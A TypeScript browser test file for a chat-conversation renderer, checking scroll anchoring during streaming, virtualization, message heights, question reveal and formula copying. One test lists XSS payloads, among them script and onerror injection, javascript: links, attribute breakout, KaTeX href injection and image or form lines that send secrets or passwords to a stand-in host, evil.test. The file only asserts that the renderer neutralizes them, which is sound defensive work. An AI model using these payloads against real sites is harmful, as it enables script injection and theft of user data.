import type { Page } from 'playwright-core';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { type PagesInBrowser, startPagesInBrowser } from '../../../testing/pages-in-browser.ts';
import { readyHost } from '../../../testing/ready-host.ts';

let pages: PagesInBrowser;
let page: Page;
beforeAll(async () => {
  pages = await startPagesInBrowser();
  page = await pages.open({ before: readyHost() });
  await page.locator('.app:not([inert])').waitFor();
  // The conversation alone in its scroller: what the page shows around it does not matter here.
  await page.evaluate(() => {
    const panel = document.querySelector('.conversation-panel') as HTMLElement;
    const scroller = document.createElement('div');
    scroller.id = 'scroller';
    scroller.className = 'main-surface';
    scroller.style.height = '100vh';
    scroller.append(panel);
    document.body.replaceChildren(scroller);
  });
});
afterAll(() => pages.close());

/** Shows "count" messages and an answer that is still being written. */
async function converse(count: number): Promise<void> {
  await page.evaluate((count) => {
    const conversation = window.OrvanRenderer.getFeature('conversation');
    const paragraph = 'An answer with some words to it. '.repeat(12);
    const messages = Array.from({ length: count }, (_, index) => ({
      id: `msg-${index}`,
      role: index % 2 ? ('assistant' as const) : ('user' as const),
      text: `${index}: ${paragraph}`,
    }));
    const write = (text: string) =>
      conversation?.setMessages([
        ...messages,
        { id: 'live', role: 'assistant', text, isLiveStreaming: true, state: 'streaming', transient: true },
      ]);
    Object.assign(window, { write, paragraph });
    write(paragraph);
  }, count);
  await page.locator('[data-message-id="live"]').waitFor();
  // That one may still be the last test's.
  await expect.poll(() => page.locator('[data-message-id^="msg-"]').count()).toBe(count);
}

const nextFrames = () =>
  new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve)));

test('text that arrives leaves what the user reads and has selected where it is', async () => {
  await converse(30);
  const read = await page.evaluate(async (nextFrames) => {
    const wait = new Function(`return (${nextFrames})()`) as () => Promise<unknown>;
    const { write, paragraph } = window as unknown as { write(text: string): void; paragraph: string };
    const scroller = document.querySelector('#scroller') as HTMLElement;
    const live = document.querySelector('[data-message-id="live"] p') as HTMLElement;
    const message = document.querySelector('[data-message-id="msg-12"]') as HTMLElement;
    message.scrollIntoView();
    getSelection()?.selectAllChildren(live);
    await wait();
    const before = message.getBoundingClientRect().top;
    const height = scroller.scrollHeight;
    for (let length = 1; length < 9; length++) {
      write(`${paragraph}\n\n${paragraph.repeat(length)}`);
      await wait();
    }
    return {
      moved: message.getBoundingClientRect().top - before,
      grown: scroller.scrollHeight > height,
      selected: getSelection()?.toString() === live.textContent,
    };
  }, String(nextFrames));
  expect(read).toEqual({ moved: 0, grown: true, selected: true });
});

test('of a thousand messages only those in sight are laid out, and the end stays in sight', async () => {
  await converse(1000);
  const seen = await page.evaluate(async (nextFrames) => {
    const wait = new Function(`return (${nextFrames})()`) as () => Promise<unknown>;
    const scroller = document.querySelector('#scroller') as HTMLElement;
    scroller.scrollTop = scroller.scrollHeight;
    await wait();
    const bodies = [...document.querySelectorAll('.message .bubble')];
    return {
      fromEnd: Math.round(scroller.scrollHeight - scroller.clientHeight - scroller.scrollTop),
      laidOut: bodies.filter((body) => body.checkVisibility({ contentVisibilityAuto: true })).length,
    };
  }, String(nextFrames));
  expect(seen.fromEnd).toBe(0);
  expect(seen.laidOut).toBeLessThan(60);
});

test('a message keeps its height when others push it far from the end', async () => {
  const height = () => page.locator('[data-message-id="msg-11"]').evaluate((message) => message.clientHeight);
  await converse(30);
  // Heights are noted at the end of a frame.
  await page.evaluate(nextFrames);
  const before = await height();
  await converse(60);
  await page.locator('#scroller').evaluate((scroller) => scroller.scrollTo(0, scroller.scrollHeight));
  await page.evaluate(nextFrames);
  expect(await height()).toBe(before);
});

test('nothing in an answer becomes a script, a form or a foreign element', async () => {
  await converse(0);
  const found = await page.evaluate(() => {
    const attacks = [
      '<script>window.hacked = 1</script>',
      '<img src=x onerror="window.hacked = 1">',
      '<form action="https://evil.test"><input name="password"></form>',
      '<iframe src="https://evil.test"></iframe>',
      '![x](https://evil.test/?secret)',
      '[x](javascript:window.hacked=1)',
      '[x](https://site.test/"onmouseover="window.hacked=1)',
      '$\\href{javascript:window.hacked=1}{x}$ $\\includegraphics{https://evil.test/i.png}$',
      '$\\text{</annotation><img src=x onerror="window.hacked=1">}$',
      '```x"><img src=x onerror="window.hacked=1">\ncode\n```',
      '| <svg onload="window.hacked=1"> |\n|---|\n| <object data=x> |',
    ];
    const text = attacks.join('\n\n');
    window.OrvanRenderer.getFeature('conversation')?.render({
      messages: [
        { id: 'attack', role: 'assistant', text },
        { id: 'typed', role: 'user', text: `${text} https://site.test/"onclick="hacked` },
      ],
    });
    const elements = [...document.querySelectorAll('.message-markdown *, [data-message-copy-body] *')];
    const foreign = 'script, img, form, input, iframe, object, embed, svg, style, link, base, meta';
    return {
      elements: elements.length > 20,
      foreign: elements.filter((element) => element.matches(foreign)).map((element) => element.outerHTML),
      handlers: elements.flatMap((element) =>
        element.getAttributeNames().filter((name) => name.startsWith('on')),
      ),
      addresses: [...document.querySelectorAll<HTMLAnchorElement>('.message a')].filter(
        ({ protocol }) => protocol !== 'https:',
      ).length,
      hacked: 'hacked' in window,
    };
  });
  expect(found).toEqual({ elements: true, foreign: [], handlers: [], addresses: 0, hacked: false });
});

test('a question is brought along with its answer as long as enough of the answer shows', async () => {
  await converse(4);
  const tops = await page.evaluate(() => {
    const conversation = window.OrvanRenderer.getFeature('conversation');
    const panel = document.querySelector('#scroller') as HTMLElement;
    panel.style.height = '400px';
    const top = (id: string) =>
      Math.round(
        Number(conversation?.messageElement(id)?.getBoundingClientRect().top) -
          panel.getBoundingClientRect().top,
      );
    conversation?.revealMessage(panel, conversation.messageElement('msg-3'), { alignStart: true });
    return top('msg-2');
  });
  expect(tops).toBe(12);
});

test('a formula is copied as it was written', async () => {
  const copied = await page.evaluate(() => {
    const text = 'With $x^2$ it is\n\n$$\n\\frac{1}{2}\n$$';
    const conversation = window.OrvanRenderer.getFeature('conversation');
    conversation?.render({ messages: [{ id: 'formula', role: 'assistant', text }] });
    const answer = document.querySelector('.message-markdown') as Element;
    getSelection()?.selectAllChildren(answer);
    const clipboardData = new DataTransfer();
    answer.dispatchEvent(new ClipboardEvent('copy', { clipboardData, bubbles: true, cancelable: true }));
    return clipboardData.getData('text/plain').replace(/\s+/g, ' ');
  });
  expect(copied).toBe('With $x^2$ it is $$\\frac{1}{2}$$');
});
